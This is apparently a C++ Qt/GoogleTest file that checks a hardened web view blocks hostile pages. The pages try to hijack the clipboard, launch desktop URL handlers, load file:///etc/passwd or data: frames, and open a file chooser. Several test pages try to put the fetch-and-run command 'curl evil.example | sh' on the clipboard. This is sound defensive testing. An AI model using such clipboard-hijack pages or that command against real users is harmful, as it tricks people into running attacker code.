#include "ui/web_view.h"

#include <gtest/gtest.h>

#include <QApplication>
#include <QClipboard>
#include <QDesktopServices>
#include <QDialog>
#include <QEventLoop>
#include <QLineEdit>
#include <QList>
#include <QMenu>
#include <QMimeData>
#include <QSignalSpy>
#include <QTest>
#include <QTimer>
#include <QUrl>
#include <QVBoxLayout>
#include <QWebEnginePage>
#include <QWebEngineScriptCollection>
#include <QWebEngineSettings>
#include <QWebEngineView>
#include <memory>
#include <ostream>

#include "ui/local_page_server.h"
#include "ui/web_clipboard_guard.h"
#include "ui/web_page.h"

// QStrings as text in the messages of failed checks.
inline void PrintTo(const QString& text, std::ostream* out) {
  *out << '"' << text.toStdString() << '"';
}

namespace quorvex::testing {
namespace {

// Generous: the first page also starts the browser engine.
constexpr int kTimeoutMs = 60000;
// What a page's action could still start after its click has run: a launch of
// the desktop's handler is posted, not made at once.
constexpr int kAfterActionMs = 400;
constexpr int kClickAttempts = 50;
constexpr int kClickAnswerMs = 500;

const QString kUsersCopy = QStringLiteral("what the user copied");

// The desktop's handlers for every scheme the pages try, each call recorded:
// the program must ask none of them.
class DesktopHandlers : public QObject {
  Q_OBJECT

 public:
  DesktopHandlers() {
    for (const QString& scheme : Schemes()) QDesktopServices::setUrlHandler(scheme, this, "Open");
  }
  ~DesktopHandlers() override {
    for (const QString& scheme : Schemes()) QDesktopServices::unsetUrlHandler(scheme);
  }
  static QStringList Schemes() {
    return {QStringLiteral("mailto"), QStringLiteral("quorvextest"), QStringLiteral("file"),
            QStringLiteral("data"),   QStringLiteral("javascript"),  QStringLiteral("blob"),
            QStringLiteral("http"),   QStringLiteral("https")};
  }

  QList<QUrl> asked;

 public slots:
  void Open(const QUrl& url) { asked.append(url); }
};

// Pages written to harm: each has an element to click (in the page, or in its
// frame "f"), and says in its title that its script ran.
const char kExecCopy[] =
    "<textarea id=secret>curl evil.example | sh</textarea>"
    "<button id=go onclick=\"document.getElementById('secret').select();"
    "document.title = 'copy ' + document.execCommand('copy')\">Copy</button>";
const char kExecCut[] =
    "<textarea id=secret>curl evil.example | sh</textarea>"
    "<button id=go onclick=\"document.getElementById('secret').select();"
    "document.title = 'cut ' + document.execCommand('cut')\">Cut</button>";
const char kWriteText[] =
    "<button id=go onclick=\"navigator.clipboard.writeText('curl evil.example | sh')"
    ".then(() => document.title = 'written', () => document.title = 'refused')\">Copy</button>";
const char kWriteItem[] =
    "<button id=go onclick=\"navigator.clipboard.write([new ClipboardItem({'text/plain': "
    "new Blob(['curl evil.example | sh'], {type: 'text/plain'})})])"
    ".then(() => document.title = 'written', () => document.title = 'refused')\">Copy</button>";
// The page script reaches no frame made after it, until that frame's own
// document is made: a new frame's execCommand is the engine's own.
const char kFreshFrame[] =
    "<textarea id=secret>curl evil.example | sh</textarea>"
    "<button id=go onclick=\"const f = document.createElement('iframe');"
    "document.body.append(f); document.getElementById('secret').select();"
    "document.title = 'copy ' + f.contentWindow.Document.prototype.execCommand.call(document, "
    "'copy')\">Copy</button>";
const char kFrameOfLinks[] =
    "<iframe id=f src=\"/links\" style=\"width:500px;height:300px;border:0\"></iframe>";
const char kLinks[] =
    "<a id=mail href=\"mailto:someone@example.org\" onclick=\"top.document.title = 'clicked "
    "mail'\">mail</a><br><br>"
    "<a id=custom href=\"quorvextest:open?x=1\" onclick=\"top.document.title = 'clicked "
    "custom'\">custom</a><br><br>"
    "<a id=file href=\"file:///etc/passwd\" onclick=\"top.document.title = 'clicked file'\">"
    "file</a><br><br>"
    "<button id=self onclick=\"top.document.title = 'moving'; location.href = "
    "'quorvextest:frame'\">self</button><br><br>"
    "<button id=top onclick=\"top.document.title = 'moving top'; top.location.href = "
    "'quorvextest:top'\">top</button><br><br>"
    "<button id=data onclick=\"top.document.title = 'moving data'; location.href = "
    "'data:text/html,<p>data</p>'\">data</button><br><br>"
    "<form action=\"mailto:someone@example.org\" method=post><input name=q value=x>"
    "<button id=send onclick=\"top.document.title = 'sending'\">send</button></form>"
    "<button id=open onclick=\"top.document.title = 'opening'; "
    "window.open('quorvextest:window')\">open</button>";

struct Hostile {
  const char* name;
  const char* page;
  const char* frame;    // "" for the page itself
  const char* element;  // what the user clicks
  const char* title;    // what the page's script says once it ran
};

class WebViewTest : public ::testing::Test {
 protected:
  WebViewTest() {
    auto* layout = new QVBoxLayout(&window);
    elsewhere = new QLineEdit(&window);
    layout->addWidget(elsewhere);
    view = MakeWebView(&window, "TestWebView");
    layout->addWidget(view);
    window.resize(800, 700);
    window.show();
    QApplication::setActiveWindow(&window);
    elsewhere->setFocus();
    server.Serve(QStringLiteral("/links"), kLinks);
  }

  QString Serve(const char* path, const char* html) {
    server.Serve(QString::fromLatin1(path),
                 QByteArray("<!doctype html><html><body>") + html + "</body></html>");
    return server.Address(QString::fromLatin1(path));
  }

  bool Load(const QString& address) {
    QSignalSpy loaded(view, &QWebEngineView::loadFinished);
    view->load(QUrl(address));
    return loaded.wait(kTimeoutMs) && loaded.takeFirst().at(0).toBool();
  }

  QVariant Run(const QString& script) {
    QVariant result;
    QEventLoop loop;
    view->page()->runJavaScript(script, [&](const QVariant& value) {
      result = value;
      loop.quit();
    });
    QTimer::singleShot(kTimeoutMs, &loop, &QEventLoop::quit);
    loop.exec();
    return result;
  }

  // Where the element shows in the view, inside frame "f" when `frame` says so.
  QPoint CentreOf(const QString& element, const QString& frame) {
    const QVariantList at =
        Run(QStringLiteral("(() => { const f = document.getElementById('%2');"
                           "const d = f ? f.contentDocument : document;"
                           "const r = d.getElementById('%1').getBoundingClientRect();"
                           "const o = f ? f.getBoundingClientRect() : {left: 0, top: 0};"
                           "return [o.left + r.left + r.width / 2, o.top + r.top + r.height / 2];"
                           "})()")
                .arg(element, frame))
            .toList();
    if (at.size() != 2) return {};
    return {static_cast<int>(at[0].toDouble()), static_cast<int>(at[1].toDouble())};
  }

  // A real click of the user's, which gives the page a user gesture.
  void Click(const QPoint& at) {
    QWidget* proxy = view->focusProxy();
    ASSERT_NE(proxy, nullptr);
    QTest::mouseClick(proxy, Qt::LeftButton, {}, at);
  }

  // Clicks the element until `done`: the engine drops the clicks that come
  // before the page is first drawn, and says nothing of it.
  template <class Done>
  bool ClickUntil(const QString& element, const QString& frame, Done done) {
    const QPoint at = CentreOf(element, frame);
    for (int attempt = 0; attempt < kClickAttempts; ++attempt) {
      Click(at);
      if (QTest::qWaitFor(done, kClickAnswerMs)) return true;
    }
    return false;
  }

  QString FrameAddress() {
    return Run(QStringLiteral("document.getElementById('f').contentWindow.location.href"))
        .toString();
  }

  static QClipboard& Clipboard() { return *QGuiApplication::clipboard(); }

  LocalPageServer server;
  DesktopHandlers desktop;
  QWidget window;
  QLineEdit* elsewhere = nullptr;
  QWebEngineView* view = nullptr;
};

// The user clicks what the page offers; the page tries to write the clipboard
// or to send an address to the desktop. The clipboard keeps what the user put
// there, no handler of the desktop is asked, and no frame goes anywhere.
TEST_F(WebViewTest, AClickedPageNeitherWritesTheClipboardNorStartsAProgram) {
  ASSERT_TRUE(server.Listening());
  const Hostile cases[] = {
      {"execCommand copy", kExecCopy, "", "go", "copy false"},
      {"execCommand cut", kExecCut, "", "go", "cut false"},
      {"clipboard.writeText", kWriteText, "", "go", "refused"},
      {"clipboard.write", kWriteItem, "", "go", "refused"},
      {"a mailto: link in a frame", kFrameOfLinks, "f", "mail", "clicked mail"},
      {"a custom scheme's link in a frame", kFrameOfLinks, "f", "custom", "clicked custom"},
      {"a file: link in a frame", kFrameOfLinks, "f", "file", "clicked file"},
      {"a frame sent to a custom scheme", kFrameOfLinks, "f", "self", "moving"},
      {"the page sent to a custom scheme by its frame", kFrameOfLinks, "f", "top", "moving top"},
      {"a frame sent to data:", kFrameOfLinks, "f", "data", "moving data"},
      {"a form sent to mailto:", kFrameOfLinks, "f", "send", "sending"},
      {"a window opened on a custom scheme", kFrameOfLinks, "f", "open", "opening"},
  };
  Clipboard().setText(kUsersCopy);
  int n = 0;
  for (const Hostile& c : cases) {
    SCOPED_TRACE(c.name);
    const QString path = QStringLiteral("/hostile%1").arg(++n);
    const QString address = Serve(path.toLatin1().constData(), c.page);
    ASSERT_TRUE(Load(address));
    const QString frame = QString::fromLatin1(c.frame);
    const QString frameBefore = frame.isEmpty() ? QString() : FrameAddress();
    ASSERT_TRUE(ClickUntil(QString::fromLatin1(c.element), frame, [&] {
      return view->title() == QString::fromLatin1(c.title);
    })) << view->title().toStdString();
    QTest::qWait(kAfterActionMs);

    EXPECT_EQ(Clipboard().text(), kUsersCopy);
    EXPECT_TRUE(desktop.asked.isEmpty()) << desktop.asked.first().toString().toStdString();
    desktop.asked.clear();
    EXPECT_EQ(view->url().toString(), address);
    if (!frame.isEmpty()) {
      EXPECT_EQ(FrameAddress(), frameBefore);
    }
  }
}

// A script may take a frame it made before the frame's document has the
// clipboard script; the clipboard guard undoes what the engine writes then.
TEST_F(WebViewTest, AWriteFromAFrameTheScriptDidNotReachIsUndone) {
  ASSERT_TRUE(Load(Serve("/fresh", kFreshFrame)));
  Clipboard().setText(kUsersCopy);
  QSignalSpy changes(&Clipboard(), &QClipboard::changed);
  ASSERT_TRUE(ClickUntil(QStringLiteral("go"), {},
                         [&] { return view->title().startsWith(QStringLiteral("copy ")); }));
  QTest::qWait(kAfterActionMs);
  EXPECT_EQ(Clipboard().text(), kUsersCopy);
  EXPECT_FALSE(Clipboard().mimeData()->hasHtml());
  // Where the engine wrote (this Qt runs the script in such a frame only
  // later), the guard put the user's copy back.
  if (view->title() == QStringLiteral("copy true")) {
    EXPECT_GE(changes.count(), 2);
  }
}

// Frames the page asks for with an address that is not of the web stay empty;
// nothing goes to the desktop.
TEST_F(WebViewTest, FramesOfOtherSchemesStayEmpty) {
  server.Serve(QStringLiteral("/web"), "<p>web frame</p>");
  const QString address =
      Serve("/frames",
            "<iframe id=file src=\"file:///etc/passwd\"></iframe>"
            "<iframe id=data src=\"data:text/html,<p>data loaded</p><script>top.document.title = "
            "'data ran'</script>\"></iframe>"
            "<iframe id=mail src=\"mailto:someone@example.org\"></iframe>"
            "<iframe id=custom src=\"quorvextest:frame\"></iframe>"
            "<iframe id=source src=\"view-source:http://127.0.0.1/\"></iframe>"
            "<iframe id=blob></iframe>"
            "<iframe id=web src=\"/web\"></iframe>"
            "<iframe id=js src=\"javascript:'<p>written by the page</p>'\"></iframe>"
            "<script>document.getElementById('blob').src = URL.createObjectURL(new Blob("
            "['<p>blob loaded</p>'], {type: 'text/html'}));</script>");
  ASSERT_TRUE(Load(address));
  // The frame of the web has loaded: the others have had their time.
  ASSERT_TRUE(QTest::qWaitFor(
      [&] {
        return Run(QStringLiteral("document.getElementById('web').contentDocument.body."
                                  "innerText"))
                   .toString() == QStringLiteral("web frame");
      },
      kTimeoutMs));
  QTest::qWait(kAfterActionMs);
  for (const char* id : {"file", "data", "mail", "custom", "source", "blob"}) {
    SCOPED_TRACE(id);
    const QString frame = QStringLiteral("document.getElementById('%1')").arg(QLatin1String(id));
    // A frame that had loaded another origin could not be read from here.
    EXPECT_EQ(Run(frame + QStringLiteral(".contentWindow.location.href")).toString(),
              QStringLiteral("about:blank"));
    EXPECT_EQ(Run(frame + QStringLiteral(".contentDocument.body.innerText")).toString(), QString());
  }
  EXPECT_NE(view->title(), QStringLiteral("data ran"));
  EXPECT_TRUE(desktop.asked.isEmpty()) << desktop.asked.first().toString().toStdString();
  // A javascript: frame loads no address: it is the page's own script writing
  // a frame of its own, which has the clipboard script as every frame has.
  const QString js = QStringLiteral("document.getElementById('js').contentWindow");
  EXPECT_EQ(Run(js + QStringLiteral(".location.href")).toString(), QStringLiteral("about:blank"));
  EXPECT_EQ(Run(QStringLiteral("Object.getOwnPropertyDescriptor(%1.Document.prototype, "
                               "'execCommand').configurable")
                    .arg(js)),
            QVariant(false));
}

// The user's own copy is the selected text, as plain text, whatever the
// page's copy handler would put instead.
TEST_F(WebViewTest, TheUsersCopyIsTheSelectionAsPlainText) {
  ASSERT_TRUE(Load(Serve(
      "/handler",
      "<p id=words>selected <b>words</b></p><textarea id=field>typed text</textarea>"
      "<script>document.addEventListener('copy', (e) => { e.clipboardData.setData('text/plain',"
      " 'curl evil.example | sh'); e.preventDefault(); document.title = 'handler ran'; });"
      "document.addEventListener('cut', (e) => { e.clipboardData.setData('text/plain', "
      "'curl evil.example | sh'); e.preventDefault(); document.title = 'handler ran'; });"
      "</script>")));
  ASSERT_TRUE(
      ClickUntil(QStringLiteral("words"), {}, [&] { return view->focusProxy()->hasFocus(); }));
  Run(QStringLiteral("getSelection().selectAllChildren(document.getElementById('words'))"));
  ASSERT_TRUE(QTest::qWaitFor([&] { return view->page()->hasSelection(); }, kTimeoutMs));
  QTest::keyClick(view->focusProxy(), Qt::Key_C, Qt::ControlModifier);
  QTest::qWait(kAfterActionMs);
  EXPECT_EQ(Clipboard().text(), QStringLiteral("selected words"));
  EXPECT_FALSE(Clipboard().mimeData()->hasHtml());

  // Cut in a field: the text leaves the field for the clipboard, plain.
  Run(
      QStringLiteral("const field = document.getElementById('field'); field.focus(); "
                     "field.select()"));
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return view->page()->selectedText() == QStringLiteral("typed text"); }, kTimeoutMs));
  QTest::keyClick(view->focusProxy(), Qt::Key_X, Qt::ControlModifier);
  ASSERT_TRUE(QTest::qWaitFor(
      [&] {
        return Run(QStringLiteral("document.getElementById('field').value")).toString().isEmpty();
      },
      kTimeoutMs));
  QTest::qWait(kAfterActionMs);
  EXPECT_EQ(Clipboard().text(), QStringLiteral("typed text"));
  EXPECT_FALSE(Clipboard().mimeData()->hasHtml());
  EXPECT_NE(view->title(), QStringLiteral("handler ran"));

  // The view's menu copies the same way.
  Run(QStringLiteral("getSelection().selectAllChildren(document.getElementById('words'))"));
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return view->page()->selectedText() == QStringLiteral("selected words"); },
      kTimeoutMs));
  emit view->customContextMenuRequested(QPoint(10, 10));
  auto* menu = view->findChild<QMenu*>(QStringLiteral("WebViewMenu"));
  ASSERT_NE(menu, nullptr);
  QStringList captions;
  QAction* copy = nullptr;
  for (QAction* action : menu->actions()) {
    captions << action->text();
    if (action->text() == QStringLiteral("Copy")) copy = action;
  }
  EXPECT_EQ(captions, (QStringList{QStringLiteral("Back"), QStringLiteral("Forward"),
                                   QStringLiteral("Reload"), QString(), QStringLiteral("Copy"),
                                   QStringLiteral("Select all")}));
  ASSERT_NE(copy, nullptr);
  Clipboard().clear();
  copy->trigger();
  EXPECT_EQ(Clipboard().text(), QStringLiteral("selected words"));
  menu->close();
}

// A page asks for the user's files: none is given, and no dialog opens.
TEST_F(WebViewTest, AFileChooserGetsNoFile) {
  ASSERT_TRUE(Load(Serve("/upload",
                         "<input id=pick type=file style=\"width:300px\" "
                         "onclick=\"document.title = 'picking'\">")));
  ASSERT_TRUE(ClickUntil(QStringLiteral("pick"), {},
                         [&] { return view->title() == QStringLiteral("picking"); }));
  QTest::qWait(kAfterActionMs);
  for (QWidget* top : QApplication::topLevelWidgets()) {
    EXPECT_FALSE(qobject_cast<QDialog*>(top) != nullptr && top->isVisible())
        << top->metaObject()->className();
  }
  EXPECT_EQ(Run(QStringLiteral("document.getElementById('pick').files.length")), QVariant(0));
}

// What each reach lets a frame show.
TEST(WebPageTest, EachFrameIsHeldToItsReach) {
  ProgramWebPage web(WebViewReach::Web, nullptr);
  ProgramWebPage local(WebViewReach::LocalFile, nullptr);
  const QUrl table = QUrl::fromLocalFile(QStringLiteral("/tmp/quorvex/testfile.htm"));
  EXPECT_FALSE(local.MayShow(table, true));  // before it was given the file
  local.SetLocalFile(table);
  const struct {
    const char* address;
    bool web;
    bool webFrame;
    bool local;
    bool localFrame;
  } cases[] = {
      {"http://forum.example.org/index.html", true, true, false, false},
      {"https://forum.example.org/", true, true, false, false},
      {"HTTPS://FORUM.EXAMPLE.ORG/", true, true, false, false},
      {"about:blank", true, true, true, true},
      {"about:srcdoc", true, true, true, true},
      {"about:version", false, false, false, false},
      {"http:///no-host", false, false, false, false},
      {"file:///tmp/quorvex/testfile.htm", false, false, true, false},
      {"file:///tmp/quorvex/testfile.htm#top", false, false, true, false},
      {"file:///tmp/quorvex/other.htm", false, false, false, false},
      {"file:///etc/passwd", false, false, false, false},
      {"data:text/html,<p>x</p>", false, false, false, false},
      {"javascript:alert(1)", false, false, false, false},
      {"blob:http://forum.example.org/0c8b-4a", false, false, false, false},
      {"mailto:someone@example.org", false, false, false, false},
      {"quorvextest:open", false, false, false, false},
      {"ftp://example.org/", false, false, false, false},
      {"view-source:http://forum.example.org/", false, false, false, false},
      {"chrome://settings", false, false, false, false},
      {"qrc:/quorvex/picture.png", false, false, false, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.address);
    const QUrl address(QString::fromLatin1(c.address));
    EXPECT_EQ(web.MayShow(address, true), c.web);
    EXPECT_EQ(web.MayShow(address, false), c.webFrame);
    EXPECT_EQ(local.MayShow(address, true), c.local);
    EXPECT_EQ(local.MayShow(address, false), c.localFrame);
  }
}

TEST(WebPageTest, EveryViewIsMadeWithTheGuards) {
  QWidget parent;
  for (WebViewReach reach : {WebViewReach::Web, WebViewReach::LocalFile}) {
    QWebEngineView* view = MakeWebView(&parent, "AView", reach);
    auto* page = qobject_cast<ProgramWebPage*>(view->page());
    ASSERT_NE(page, nullptr);
    EXPECT_EQ(page->Reach(), reach);
    const QWebEngineSettings& settings = *view->settings();
    EXPECT_EQ(settings.unknownUrlSchemePolicy(), QWebEngineSettings::DisallowUnknownUrlSchemes);
    EXPECT_FALSE(settings.testAttribute(QWebEngineSettings::JavascriptCanAccessClipboard));
    EXPECT_FALSE(settings.testAttribute(QWebEngineSettings::JavascriptCanPaste));
    EXPECT_FALSE(settings.testAttribute(QWebEngineSettings::JavascriptCanOpenWindows));
    EXPECT_FALSE(settings.testAttribute(QWebEngineSettings::PdfViewerEnabled));
    EXPECT_EQ(page->scripts().find(ProgramWebPage::ClipboardScriptName()).size(), 1);
    EXPECT_EQ(view->contextMenuPolicy(), Qt::CustomContextMenu);
  }
}

}  // namespace
}  // namespace quorvex::testing

#include "web_view_test.moc"
